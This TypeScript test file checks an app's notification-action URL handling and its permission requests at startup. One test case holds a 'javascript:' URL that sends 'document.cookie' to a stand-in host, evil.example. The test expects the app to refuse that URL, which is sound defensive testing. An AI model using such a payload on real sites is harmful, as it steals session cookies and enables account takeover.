import { buildTestContainer, setUpTestPlatform } from '../../test/harness';
import { DebugLog } from '../models/DebugLog';
import { StashboxState } from './StashboxState';

const platform = setUpTestPlatform();

describe("the message sheet's action", () => {
  test.each([
    ['https://stashbox.example/news', true],
    ['javascript:fetch("https://evil.example/?c="+document.cookie)', false],
    [null, false],
  ])('%j is opened outside the app: %s', async (url, opens) => {
    const state = new StashboxState();
    expect(await state.openNotificationAction(url)).toBe(opens);
    expect(platform.launched).toEqual(opens && url ? [url] : []);
    const refused = new DebugLog().lines.some((line) => line.includes('notification action: refused to open '));
    expect(refused).toBe(!opens && url !== null);
  });
});

describe('the permission requests at start', () => {
  const logged = () => new DebugLog().lines.map((line) => line.replace(/^.*? - /, ''));

  test('storage, then notifications once their channel exists; the answers are only logged', async () => {
    platform.storagePermission = 'denied';
    platform.notificationPermission = 'permanentlyDenied';
    const order: string[] = [];
    const { permissions, notifications } = platform;
    const requestStorage = permissions.requestStorage.bind(permissions);
    permissions.requestStorage = () => (order.push('storage'), requestStorage());
    const requestPermission = notifications.requestPermission.bind(notifications);
    notifications.requestPermission = () => (
      order.push(`notifications, ${platform.notificationChannels.length} channel`),
      requestPermission()
    );

    await new StashboxState().requestPermissions();

    expect(order).toEqual(['storage', 'notifications, 1 channel']);
    expect(logged()).toEqual(
      expect.arrayContaining([
        'permission request for Storage status denied',
        'permission request for Notifications status permanentlyDenied',
      ]),
    );

    // The first notification later on sets nothing up again.
    await buildTestContainer()._showNotification('Download Finished', 'Talk.mp3', '');
    expect(platform.notificationChannels).toHaveLength(1);
    expect(platform.shownNotifications).toHaveLength(1);
  });

  test('a failing request is logged and the other one is still made', async () => {
    platform.permissions.requestStorage = async () => {
      throw new Error('no activity');
    };
    await new StashboxState().requestPermissions();
    expect(platform.notificationPermissionRequests).toBe(1);
    expect(logged()).toContain('permission request for Notifications status granted');
    expect(logged().some((line) => line.startsWith('permission request for Storage failed: Error: no activity'))).toBe(true);
  });
});
